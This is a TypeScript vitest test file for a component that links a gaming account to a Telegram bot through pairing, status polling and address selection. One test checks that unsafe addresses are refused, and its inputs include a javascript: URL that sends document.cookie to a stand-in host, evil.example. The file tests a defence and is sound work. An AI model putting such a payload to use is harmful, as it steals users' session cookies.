/*
 * Drives `BotLinking` through a fake controller, a recording link opener and fake timers. One
 * group follows `pair`: the request, the opened address, the status poll and the ways that poll
 * ends. The other follows the choice of address for an installation that is already linked. Each
 * test builds its own harness, moves the clock by hand and then reads the messages, opened
 * addresses and call counts.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { GamingApiError } from "../../core/api-error";
import { overrideSettings } from "../../core/settings";
import { uiLanguage } from "../../core/ui-language";
import { setPlatform } from "../../platform/registry";
import type { PlatformHandles } from "../../platform/registry";
import { BotLinking } from "./bot-linking";
import type { LinkingController, PairingRequest } from "./bot-linking";

const botUrl = "https://t.me/QelGamingBot?start=pair_ABC";

interface Harness {
  linking: BotLinking;
  controller: LinkingController;
  /**
   * Each address handed to the opener, including those it declines.
   */
  opened: string[];
  /**
   * How often `BotLinking` reported a change, which on the page means a redraw.
   */
  changes: number;
  /**
   * A function, because the count lives in the harness's closure; a plain number would stay at its
   * value from creation.
   */
  statusCalls: () => number;
  refreshes: () => number;
}

/**
 * Returns a `BotLinking` that is already attached. Without options, pairing succeeds, the status
 * stays neither linked nor expired, management is empty and the opener accepts every address.
 */
function harness(
  options: {
    pairing?: () => Promise<PairingRequest>;
    /**
     * `call` starts at 1, because the counter is raised before the answer is chosen.
     */
    statuses?: (call: number) => Promise<{ linked: boolean; expired: boolean }>;
    management?: Record<string, unknown>;
    opens?: boolean;
  } = {},
): Harness {
  const opened: string[] = [];
  setPlatform({
    urlOpener: {
      open: (url: string) => {
        opened.push(url);
        return Promise.resolve(options.opens ?? true);
      },
    },
  } as unknown as PlatformHandles);
  let statusCalls = 0;
  const pairingStatus = vi.fn(() => {
    statusCalls += 1;
    return options.statuses
      ? options.statuses(statusCalls)
      : Promise.resolve({ linked: false, expired: false });
  });
  const refresh = vi.fn(() => Promise.resolve());
  const controller: LinkingController = {
    management: options.management ?? {},
    api: {
      pairing: options.pairing ?? (() => Promise.resolve({ id: "ABC", botUrl, linked: false })),
      pairingStatus,
    },
    refresh,
  };
  // Created before `BotLinking`, since the change callback writes to `result.changes`; the
  // `linking` field is a placeholder until the assignment below.
  const result: Harness = {
    controller,
    opened,
    changes: 0,
    statusCalls: () => statusCalls,
    refreshes: () => refresh.mock.calls.length,
    linking: undefined as unknown as BotLinking,
  };
  result.linking = new BotLinking(controller, () => (result.changes += 1));
  // Stands in for the page's mount effect. Tests of a page that went away call `detach`
  // themselves.
  result.linking.attach();
  return result;
}

// The configured host decides which bot addresses may open, so it is fixed here. The language is
// shared module state and is reset because several tests switch to Persian.
beforeEach(() => {
  vi.useFakeTimers();
  overrideSettings({ telegramHost: "t.me" });
  uiLanguage._resetForTests();
});

afterEach(() => {
  vi.useRealTimers();
  uiLanguage._resetForTests();
});

describe("pair", () => {
  // Ticks fall at 3, 6, 9 and 12 seconds. The first three answer "not yet" and the fourth sees the
  // link, so the message appears at 12 seconds together with one refresh.
  it("opens the bot, polls every 3 seconds and confirms the link at the first tick after it", async () => {
    const h = harness({
      // The service sees the link 10 seconds after the bot opened: ticks 1-3 say not yet.
      statuses: (call) => Promise.resolve({ linked: call >= 4, expired: false }),
    });
    await h.linking.pair();
    expect(h.opened).toEqual([botUrl]);
    expect(h.linking.pairingCode).toBe("ABC");

    await vi.advanceTimersByTimeAsync(9000);
    expect(h.statusCalls()).toBe(3);
    expect(h.linking.statusMessage).toBeNull();

    await vi.advanceTimersByTimeAsync(3000);
    expect(h.statusCalls()).toBe(4);
    expect(h.linking.statusMessage?.()).toBe("Account linked.");
    expect(h.refreshes()).toBe(1);
    // The message is a function, not a string, so an outcome already on screen follows a change of
    // language.
    uiLanguage.setPersian(true);
    expect(h.linking.statusMessage?.()).toBe("اتصال حساب تأیید شد.");

    // Another 30 seconds would hold ten ticks; the unchanged count shows that the poll has
    // stopped.
    await vi.advanceTimersByTimeAsync(30_000);
    expect(h.statusCalls()).toBe(4);
    expect(h.linking.pairingPoll).toBeNull();
  });

  // Expiry ends the poll at the first tick, and since nothing was linked the account is not
  // refreshed.
  it("ends the poll with a message when the request expires", async () => {
    const h = harness({ statuses: () => Promise.resolve({ linked: false, expired: true }) });
    await h.linking.pair();
    await vi.advanceTimersByTimeAsync(3000);
    expect(h.linking.statusMessage?.()).toBe("Request expired. Try again.");
    await vi.advanceTimersByTimeAsync(30_000);
    expect(h.statusCalls()).toBe(1);
    expect(h.refreshes()).toBe(0);
  });

  // 60 seconds at one tick per 3 seconds makes 20 calls, every second one rejected. A failed tick
  // neither stops the poll nor shows a message; detaching does stop it.
  it("keeps polling through failed ticks and a request without expiry until the page goes", async () => {
    const h = harness({
      statuses: (call) =>
        call % 2 === 0
          ? Promise.reject(new GamingApiError("network_error", "ارتباط با سرور برقرار نشد."))
          : Promise.resolve({ linked: false, expired: false }),
    });
    await h.linking.pair();
    await vi.advanceTimersByTimeAsync(60_000);
    expect(h.statusCalls()).toBe(20);
    expect(h.linking.statusMessage).toBeNull();

    h.linking.detach();
    await vi.advanceTimersByTimeAsync(30_000);
    expect(h.statusCalls()).toBe(20);
  });

  // The second press comes at 2 seconds. At 4 seconds the first poll would already have ticked, at
  // 3, but the count is still 0. The restarted poll makes its first call at 5 seconds.
  it("replaces the code and restarts the one poll when pressed again", async () => {
    let code = 0;
    const h = harness({
      pairing: () => Promise.resolve({ id: `C${++code}`, botUrl, linked: false }),
    });
    await h.linking.pair();
    await vi.advanceTimersByTimeAsync(2000);
    await h.linking.pair();
    expect(h.linking.pairingCode).toBe("C2");
    await vi.advanceTimersByTimeAsync(2000);
    expect(h.statusCalls()).toBe(0);
    await vi.advanceTimersByTimeAsync(1000);
    expect(h.statusCalls()).toBe(1);
  });

  // The addresses fail on scheme, on host or by not being addresses at all. The plain `http` one
  // has the right host, which shows that the host alone is not enough.
  it.each([
    ["javascript:fetch('https://evil.example/'+document.cookie)"],
    ["intent://scan/#Intent;scheme=zxing;package=com.example;end"],
    ["http://t.me/QelGamingBot"],
    ["https://evil.example/QelGamingBot"],
    ["no address at all"],
  ])("does not open the unsafe bot address %s", async (address) => {
    const h = harness({
      pairing: () => Promise.resolve({ id: "ABC", botUrl: address, linked: false }),
    });
    await h.linking.pair();
    expect(h.opened).toEqual([]);
    expect(h.linking.statusMessage?.()).toBe("Could not open the QelGaming bot.");
    uiLanguage.setPersian(true);
    expect(h.linking.statusMessage?.()).toBe("ربات QelGaming باز نشد.");
    // The request itself was made, so its status is still awaited.
    expect(h.linking.pairingPoll).not.toBeNull();
    h.linking.detach();
  });

  // The error is kept and translated when read: English gets a general sentence, Persian the
  // service's own text. No poll starts, as there is no request to ask about, and one change is
  // reported.
  it("shows a failed request through the localized error", async () => {
    const h = harness({
      pairing: () => Promise.reject(new GamingApiError("http_500", "خطای سرور")),
    });
    await h.linking.pair();
    expect(h.linking.statusMessage?.()).toBe(
      "The request could not be completed. Please try again.",
    );
    uiLanguage.setPersian(true);
    expect(h.linking.statusMessage?.()).toBe("خطای سرور");
    expect(h.linking.pairingPoll).toBeNull();
    expect(h.changes).toBe(1);
  });

  // Detaching comes before the rejection is handled, so the failure leaves neither a message nor a
  // change report.
  it("writes nothing when the page went away while the request was out", async () => {
    const h = harness({
      pairing: () => Promise.reject(new GamingApiError("http_500", "خطای سرور")),
    });
    const pairing = h.linking.pair();
    h.linking.detach();
    await pairing;
    expect(h.linking.statusMessage).toBeNull();
    expect(h.changes).toBe(0);
  });

  // The request succeeds here, but too late: opening the bot then would pull the player out of
  // whatever page came next.
  it("starts no poll and opens nothing when the page went away before the request came back", async () => {
    const h = harness();
    const pairing = h.linking.pair();
    h.linking.detach();
    await pairing;
    expect(h.linking.pairingPoll).toBeNull();
    expect(h.opened).toEqual([]);
    await vi.advanceTimersByTimeAsync(30_000);
    expect(h.statusCalls()).toBe(0);
  });
});

describe("openBot for a linked installation", () => {
  const links = {
    renew_url: "https://t.me/QelGamingBot?start=renew",
    account_url: "https://t.me/QelGamingBot?start=account",
    bot_url: "https://t.me/QelGamingBot",
  };

  // Open sales prefer the renewal link and closed sales the account link. The last row has neither
  // of these, so the general bot link is used.
  it.each([
    ["renewal while sales are open", { ...links, sales_enabled: true }, links.renew_url],
    ["account while sales are closed", { ...links, sales_enabled: false }, links.account_url],
    ["bot when the preferred link is missing", { bot_url: links.bot_url }, links.bot_url],
  ])("opens the %s, with no poll", async (_name, management, expected) => {
    const h = harness({
      management,
      // The service answers that the account is linked already, so there is nothing to wait for
      // and the address comes from management instead of this answer.
      pairing: () => Promise.resolve({ id: "X", botUrl, linked: true }),
    });
    await h.linking.pair();
    expect(h.opened).toEqual([expected]);
    expect(h.linking.pairingPoll).toBeNull();
    expect(h.linking.statusMessage).toBeNull();
  });

  // Empty management holds no link, so `openBot` falls back to the address that a pairing request
  // returns.
  it("asks for a pairing request when management names no bot", async () => {
    const h = harness();
    await h.linking.openBot();
    expect(h.opened).toEqual([botUrl]);
  });

  // A declined opener, a refused host and a failed request end in the same message. In the second
  // case the default pairing request would have supplied an address that opens, so a refused
  // management link is not replaced by asking for another.
  it.each([
    ["the opener declines", { management: { bot_url: links.bot_url }, opens: false }],
    ["the address is on another host", { management: { bot_url: "https://evil.example/bot" } }],
    [
      "there is no address anywhere",
      { pairing: () => Promise.reject(new GamingApiError("network_error", "x")) },
    ],
  ])("says the bot could not open when %s", async (_name, options) => {
    const h = harness(options);
    await h.linking.openBot();
    expect(h.linking.statusMessage?.()).toBe("Could not open the QelGaming bot.");
  });
});
